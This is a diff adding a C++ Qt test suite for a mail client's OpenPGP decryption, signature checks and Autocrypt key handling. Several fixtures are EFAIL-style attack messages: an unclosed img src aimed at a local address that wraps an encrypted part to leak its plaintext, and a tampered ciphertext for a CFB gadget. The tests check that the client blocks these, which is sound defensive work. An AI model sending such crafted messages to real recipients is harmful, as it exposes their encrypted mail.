@@ -1,0 +1,339 @@
+#include "GpgHome.h"
+#include "TestMain.h"
+#include "core/store/StoreFixture.h"
+#include "crypto/Autocrypt.h"
+#include "crypto/PgpRead.h"
+#include "mail/TMessage.h"
+#include "runs/ReceivedFiler.h"
+#include "store/DataFolder.h"
+#include "store/SqliteDb.h"
+
+using namespace qv;
+using PgpRead::Encryption;
+using PgpRead::Signature;
+
+namespace {
+const QByteArray kSecret = "the launch code is 4711";
+const QByteArray kPlain = "Content-Type: text/plain; charset=utf-8\n\nHello Bob, " + kSecret + "\n";
+
+// An Autocrypt header's value for addr with the binary key.
+QByteArray autocryptHeader(const QString& addr, const QByteArray& key, const QByteArray& extra = {})
+{
+    return "addr=" + addr.toUtf8() + "; " + extra + "keydata=" + key.toBase64();
+}
+
+// Files raw into the Inbox of the store's data file as a receive run does; the row's Ran.
+qint64 file(test::Store& s, const QByteArray& raw)
+{
+    ReceivedFiler filer({s.dm->mainFilePath(), downloadsFolder(), tempFolder(),
+                         QStringLiteral("bob@example.org"), QStringLiteral("bob@example.org")},
+                        nullptr);
+    ReceivedFiler::Batch batch;
+    batch.messages << ReceivedFiler::Incoming{1, QString(), TMessage::parse(raw)};
+    const ReceivedFiler::Filed filed = filer.file(batch);
+    if (filed.stored.size() != 1) return -1;
+    Statement st = SqliteDb::shared(s.dm->mainFilePath())
+                       ->prepare(QStringLiteral("SELECT Ran FROM Inbox WHERE rowid = ?1"));
+    st.bind(1, filed.stored.first().rowId);
+    return st.step() ? st.columnInt64(0) : -1;
+}
+
+// Every text the data file keeps of the Inbox's rows.
+QString storedText(test::Store& s)
+{
+    Statement st =
+        SqliteDb::shared(s.dm->mainFilePath())
+            ->prepare(QStringLiteral("SELECT group_concat(coalesce(Msg, '') || coalesce(PureMsg, '') || "
+                                     "coalesce(AttName, ''), ' ') FROM Inbox"));
+    return st.step() ? st.column(0).toString() : QString();
+}
+} // namespace
+
+class TestPgpRead : public QObject
+{
+    Q_OBJECT
+    test::GpgHome m_home;
+    QString m_alice, m_mallory, m_carol;
+
+  private slots:
+    void initTestCase()
+    {
+        m_alice = m_home.makeKey(QStringLiteral("Alice"), QStringLiteral("alice@example.org"));
+        m_mallory = m_home.makeKey(QStringLiteral("Mallory"), QStringLiteral("mallory@example.net"));
+        m_home.makeKey(QStringLiteral("Bob"), QStringLiteral("bob@example.org"));
+        m_carol = m_home.makeKey(QStringLiteral("Carol"), QStringLiteral("carol@example.org"));
+        QVERIFY(!m_alice.isEmpty() && !m_mallory.isEmpty() && !m_carol.isEmpty());
+    }
+
+    // Messages made by gpg, read back through the kept source as the filer keeps it.
+    void read_data()
+    {
+        QTest::addColumn<QByteArray>("raw");
+        QTest::addColumn<Signature>("signature");
+        QTest::addColumn<Encryption>("encryption");
+        QTest::addColumn<bool>("secretShown");
+        const QString from = QStringLiteral("Alice <alice@example.org>");
+        const QByteArray carolSigned = test::signedEntity(m_home, m_carol, kPlain);
+        QByteArray changed = test::signedEntity(m_home, m_alice, kPlain);
+        changed.replace("4711", "4712");
+        // Binary ciphertext with one byte inside the encrypted data changed (the CFB gadget's first step).
+        QByteArray tampered = m_home.gpg({QStringLiteral("--trust-model"), QStringLiteral("always"),
+                                          QStringLiteral("--recipient"), QStringLiteral("bob@example.org"),
+                                          QStringLiteral("--encrypt")},
+                                         test::crlf(kPlain));
+        QVERIFY(tampered.size() > 40);
+        tampered[tampered.size() - 30] = char(tampered[tampered.size() - 30] ^ 0x01);
+        const QByteArray gadget =
+            test::crlf("Content-Type: multipart/encrypted; boundary=\"e\"; "
+                       "protocol=\"application/pgp-encrypted\"\n\n"
+                       "--e\nContent-Type: application/pgp-encrypted\n\nVersion: 1\n\n--e\n"
+                       "Content-Type: application/octet-stream\nContent-Transfer-Encoding: base64\n\n") +
+            tampered.toBase64() + test::crlf("\n--e--\n");
+
+        QTest::newRow("signed, good") << test::message(from, test::signedEntity(m_home, m_alice, kPlain))
+                                      << Signature::Good << Encryption::None << true;
+        QTest::newRow("signed by another address's key")
+            << test::message(from, test::signedEntity(m_home, m_mallory, kPlain))
+            << Signature::GoodOtherAddress << Encryption::None << true;
+        QTest::newRow("signed, one byte changed")
+            << test::message(from, changed) << Signature::Bad << Encryption::None << true;
+        // Carol's key leaves the keyring after she signed.
+        m_home.gpg({QStringLiteral("--delete-secret-and-public-keys"), m_carol});
+        QTest::newRow("signed, key unknown")
+            << test::message(from, carolSigned) << Signature::UnknownKey << Encryption::None << true;
+        QTest::newRow("encrypted")
+            << test::message(from, test::encryptedEntity(m_home, QStringLiteral("bob@example.org"), kPlain))
+            << Signature::None << Encryption::Decrypted << true;
+        QTest::newRow("signed and encrypted in one")
+            << test::message(from, test::encryptedEntity(m_home, QStringLiteral("bob@example.org"),
+                                                         test::crlf(kPlain), m_alice))
+            << Signature::Good << Encryption::Decrypted << true;
+        QTest::newRow("signed inside encrypted")
+            << test::message(from, test::encryptedEntity(m_home, QStringLiteral("bob@example.org"),
+                                                         test::signedEntity(m_home, m_alice, kPlain)))
+            << Signature::Good << Encryption::Decrypted << true;
+        QTest::newRow("signed inside encrypted, by another address's key")
+            << test::message(from, test::encryptedEntity(m_home, QStringLiteral("bob@example.org"),
+                                                         test::signedEntity(m_home, m_mallory, kPlain)))
+            << Signature::GoodOtherAddress << Encryption::Decrypted << true;
+        QTest::newRow("encrypted without integrity protection")
+            << test::message(from, test::encryptedEntity(m_home, QStringLiteral("bob@example.org"), kPlain,
+                                                         {}, {QStringLiteral("--rfc2440")}))
+            << Signature::None << Encryption::NoIntegrity << false;
+        QTest::newRow("encrypted with a legacy cipher without integrity protection")
+            << test::message(
+                   from, test::encryptedEntity(m_home, QStringLiteral("bob@example.org"), kPlain, {},
+                                               {QStringLiteral("--rfc2440"), QStringLiteral("--cipher-algo"),
+                                                QStringLiteral("CAST5")}))
+            << Signature::None << Encryption::NoIntegrity << false;
+        QTest::newRow("ciphertext changed")
+            << test::message(from, gadget) << Signature::None << Encryption::Failed << false;
+    }
+    void read()
+    {
+        QFETCH(QByteArray, raw);
+        QFETCH(Signature, signature);
+        QFETCH(Encryption, encryption);
+        QFETCH(bool, secretShown);
+        const auto m = TMessage::parse(raw);
+        const QByteArray source = m->SignedOrEncryptedSource();
+        QVERIFY(!source.isEmpty());
+        const PgpRead::Reading r = PgpRead::read(source, m->FromAddr());
+        QCOMPARE(r.signature, signature);
+        QCOMPARE(r.encryption, encryption);
+        if (encryption != Encryption::None) {
+            QCOMPARE(r.html.contains(QString::fromUtf8(kSecret)), secretShown);
+            // The decrypted part's body, not its header block shown as text.
+            QVERIFY(!r.html.contains(u"Content-Type"));
+            // What is stored of it is the ciphertext alone.
+            QVERIFY(!m->BodyText().contains(QString::fromUtf8(kSecret)));
+        }
+        if (signature == Signature::Good) QVERIFY(PgpRead::signatureText(r).contains(u"alice@example.org"));
+        QVERIFY(!PgpRead::encryptionText(r).contains(QString::fromUtf8(kSecret)));
+    }
+
+    // An encrypted part beside or inside other parts is never decrypted: the message is not kept for reading,
+    // and reading it anyway decrypts nothing.
+    void encryptedBesideOtherParts_data()
+    {
+        QTest::addColumn<QByteArray>("raw");
+        const QByteArray enc = test::encryptedEntity(m_home, QStringLiteral("bob@example.org"), kPlain);
+        QVERIFY(!enc.isEmpty());
+        const QString from = QStringLiteral("alice@example.org");
+        // Direct exfiltration: an unclosed img src before the encrypted part, closed after it.
+        QTest::newRow("between two HTML parts") << test::message(
+            from, test::crlf("Content-Type: multipart/mixed; boundary=\"m\"\n\n--m\n"
+                             "Content-Type: text/html\n\n<img src=\"http://127.0.0.1:9/?\n--m\n") +
+                      enc + test::crlf("\n--m\nContent-Type: text/html\n\n\">\n--m--\n"));
+        QTest::newRow("inside a signed part") << test::message(
+            from, test::signedEntity(m_home, m_alice,
+                                     test::crlf("Content-Type: multipart/mixed; boundary=\"m\"\n\n"
+                                                "--m\nContent-Type: text/html\n\n<b>hi</b>\n--m\n") +
+                                         enc + test::crlf("\n--m--\n")));
+        QTest::newRow("an alternative of HTML") << test::message(
+            from, test::crlf("Content-Type: multipart/alternative; boundary=\"a\"\n\n--a\n"
+                             "Content-Type: text/html\n\n<img src=\"http://127.0.0.1:9/?\n--a\n") +
+                      enc + test::crlf("\n--a--\n"));
+    }
+    void encryptedBesideOtherParts()
+    {
+        QFETCH(QByteArray, raw);
+        const auto m = TMessage::parse(raw);
+        const PgpRead::Reading r = PgpRead::read(
+            m->SignedOrEncryptedSource().isEmpty() ? raw : m->SignedOrEncryptedSource(), m->FromAddr());
+        QCOMPARE(r.encryption, Encryption::None);
+        QVERIFY(r.html.isEmpty());
+        QVERIFY(!m->BodyText().contains(QString::fromUtf8(kSecret)));
+    }
+
+    // A received encrypted message: its row keeps the ciphertext only, the message as it came is kept for
+    // reading, and the Autocrypt header of its sender fills the sender's peer record; an encrypted part
+    // beside HTML is kept as an attachment and never for reading.
+    void filing_keepsCiphertextAndPeer()
+    {
+        test::Store s;
+        const QByteArray key = m_home.gpg({QStringLiteral("--export"), m_alice});
+        const QByteArray enc =
+            test::encryptedEntity(m_home, QStringLiteral("bob@example.org"), test::crlf(kPlain), m_alice);
+        const qint64 ran =
+            file(s, test::message(QStringLiteral("Alice <alice@example.org>"), enc,
+                                  "Autocrypt: " + autocryptHeader("alice@example.org", key) + "\n"));
+        QVERIFY(ran >= 0);
+        auto db = SqliteDb::shared(s.dm->mainFilePath());
+        const QByteArray source = PgpRead::keptSource(*db, ran);
+        QVERIFY(!source.isEmpty());
+        QVERIFY(!storedText(s).contains(QString::fromUtf8(kSecret)));
+        const PgpRead::Reading r = PgpRead::read(source, QStringLiteral("alice@example.org"));
+        QCOMPARE(r.encryption, Encryption::Decrypted);
+        QCOMPARE(r.signature, Signature::Good);
+        const auto peer = Autocrypt::autocryptKeyFor(*db, QStringLiteral("Alice@Example.org"));
+        QVERIFY(peer);
+        QCOMPARE(peer->fingerprint, m_alice);
+        QCOMPARE(peer->keyData, key);
+
+        const qint64 mixed = file(
+            s, test::message(QStringLiteral("alice@example.org"),
+                             test::crlf("Content-Type: multipart/mixed; boundary=\"m\"\n\n--m\n"
+                                        "Content-Type: text/html\n\n<img src=\"http://127.0.0.1:9/?\n--m\n") +
+                                 enc + test::crlf("\n--m\nContent-Type: text/html\n\n\">\n--m--\n")));
+        QVERIFY(mixed >= 0);
+        QVERIFY(PgpRead::keptSource(*db, mixed).isEmpty());
+        QVERIFY(storedText(s).contains(u"encrypted.asc"));
+        QVERIFY(!storedText(s).contains(QString::fromUtf8(kSecret)));
+    }
+
+    // The Level 1 rules, a message after another from the same sender: which key the record ends with.
+    void autocrypt_update_data()
+    {
+        QTest::addColumn<QString>("secondFrom");
+        QTest::addColumn<QByteArray>("secondHeader");
+        QTest::addColumn<qint64>("secondDateShift"); // seconds after the first message
+        QTest::addColumn<bool>("takesSecondKey");
+        const QByteArray mallory = m_home.gpg({QStringLiteral("--export"), m_mallory});
+        QTest::newRow("newer header")
+            << "alice@example.org" << autocryptHeader("alice@example.org", mallory) << qint64(60) << true;
+        QTest::newRow("older header")
+            << "alice@example.org" << autocryptHeader("alice@example.org", mallory) << qint64(-60) << false;
+        QTest::newRow("header of another address than From")
+            << "alice@example.org" << autocryptHeader("eve@example.org", mallory) << qint64(60) << false;
+        QTest::newRow("unknown critical attribute")
+            << "alice@example.org" << autocryptHeader("alice@example.org", mallory, "color=red; ")
+            << qint64(60) << false;
+        QTest::newRow("non-critical attribute")
+            << "alice@example.org" << autocryptHeader("alice@example.org", mallory, "_color=red; ")
+            << qint64(60) << true;
+        QTest::newRow("keydata not base64")
+            << "alice@example.org" << QByteArray("addr=alice@example.org; keydata=@@@") << qint64(60)
+            << false;
+        QTest::newRow("keydata no key")
+            << "alice@example.org" << autocryptHeader("alice@example.org", "not a key") << qint64(60)
+            << false;
+    }
+    void autocrypt_update()
+    {
+        QFETCH(QString, secondFrom);
+        QFETCH(QByteArray, secondHeader);
+        QFETCH(qint64, secondDateShift);
+        QFETCH(bool, takesSecondKey);
+        test::Store s;
+        auto db = SqliteDb::shared(s.dm->mainFilePath());
+        const QByteArray alice = m_home.gpg({QStringLiteral("--export"), m_alice});
+        const QDateTime first = QDateTime::currentDateTimeUtc().addSecs(-3600);
+        Autocrypt::update(*db, QStringLiteral("alice@example.org"), first,
+                          {QString::fromLatin1(autocryptHeader("alice@example.org", alice))});
+        Autocrypt::update(*db, secondFrom, first.addSecs(secondDateShift),
+                          {QString::fromLatin1(secondHeader)});
+        const auto peer = Autocrypt::autocryptKeyFor(*db, QStringLiteral("alice@example.org"));
+        QVERIFY(peer);
+        QCOMPARE(peer->fingerprint, takesSecondKey ? m_mallory : m_alice);
+    }
+
+    // Two valid headers for the same address count as none.
+    void autocrypt_twoHeadersAreNone()
+    {
+        test::Store s;
+        auto db = SqliteDb::shared(s.dm->mainFilePath());
+        const QString header = QString::fromLatin1(
+            autocryptHeader("alice@example.org", m_home.gpg({QStringLiteral("--export"), m_alice})));
+        Autocrypt::update(*db, QStringLiteral("alice@example.org"), QDateTime::currentDateTimeUtc(),
+                          {header, header});
+        QVERIFY(!Autocrypt::autocryptKeyFor(*db, QStringLiteral("alice@example.org")));
+    }
+
+    // Gossip inside decrypted mail fills the record of a recipient without one, and no other.
+    void gossip_fillsOnlyMissingRecipients()
+    {
+        test::Store s;
+        auto db = SqliteDb::shared(s.dm->mainFilePath());
+        const QByteArray alice = m_home.gpg({QStringLiteral("--export"), m_alice});
+        const QByteArray mallory = m_home.gpg({QStringLiteral("--export"), m_mallory});
+        Autocrypt::update(*db, QStringLiteral("alice@example.org"), QDateTime::currentDateTimeUtc(),
+                          {QString::fromLatin1(autocryptHeader("alice@example.org", alice))});
+        const QByteArray inner =
+            "Content-Type: text/plain\nAutocrypt-Gossip: " + autocryptHeader("eve@example.org", mallory) +
+            "\nAutocrypt-Gossip: " + autocryptHeader("alice@example.org", mallory) +
+            "\nAutocrypt-Gossip: " + autocryptHeader("zed@example.org", mallory) + "\n\nHi all.\n";
+        const auto m = TMessage::parse(test::message(
+            QStringLiteral("bob@example.org"),
+            test::encryptedEntity(m_home, QStringLiteral("bob@example.org"), test::crlf(inner))));
+        const PgpRead::Reading r = PgpRead::read(m->SignedOrEncryptedSource(), m->FromAddr());
+        QCOMPARE(r.gossip.size(), 3);
+        Autocrypt::gossip(*db, r.gossip,
+                          {QStringLiteral("Eve <eve@example.org>"), QStringLiteral("alice@example.org")});
+        QCOMPARE(Autocrypt::autocryptKeyFor(*db, QStringLiteral("eve@example.org"))->fingerprint, m_mallory);
+        QCOMPARE(Autocrypt::autocryptKeyFor(*db, QStringLiteral("alice@example.org"))->fingerprint, m_alice);
+        QVERIFY(!Autocrypt::autocryptKeyFor(*db, QStringLiteral("zed@example.org")));
+        // The peer's own header replaces a gossiped key.
+        Autocrypt::update(*db, QStringLiteral("eve@example.org"),
+                          QDateTime::currentDateTimeUtc().addDays(-300),
+                          {QString::fromLatin1(autocryptHeader("eve@example.org", alice))});
+        QCOMPARE(Autocrypt::autocryptKeyFor(*db, QStringLiteral("eve@example.org"))->fingerprint, m_alice);
+    }
+
+    // A signature by a key the keyring lacks turns good once the key its Autocrypt header carried is
+    // imported.
+    void import_makesUnknownSignatureGood()
+    {
+        test::Store s;
+        const QString dave = m_home.makeKey(QStringLiteral("Dave"), QStringLiteral("dave@example.org"));
+        const QByteArray key = m_home.gpg({QStringLiteral("--export"), dave});
+        const QByteArray raw =
+            test::message(QStringLiteral("dave@example.org"), test::signedEntity(m_home, dave, kPlain),
+                          "Autocrypt: " + autocryptHeader("dave@example.org", key) + "\n");
+        m_home.gpg({QStringLiteral("--delete-secret-and-public-keys"), dave});
+        const qint64 ran = file(s, raw);
+        auto db = SqliteDb::shared(s.dm->mainFilePath());
+        const QByteArray source = PgpRead::keptSource(*db, ran);
+        PgpRead::Reading r = PgpRead::read(source, QStringLiteral("dave@example.org"));
+        QCOMPARE(r.signature, Signature::UnknownKey);
+        const auto peer = Autocrypt::autocryptKeyFor(*db, QStringLiteral("dave@example.org"));
+        QVERIFY(peer);
+        QVERIFY(peer->fingerprint.endsWith(r.fingerprint));
+        QVERIFY(Autocrypt::importKey(peer->keyData));
+        r = PgpRead::read(source, QStringLiteral("dave@example.org"));
+        QCOMPARE(r.signature, Signature::Good);
+    }
+};
+
+QV_TEST_MAIN(TestPgpRead)
+#include "tst_pgpread.moc"
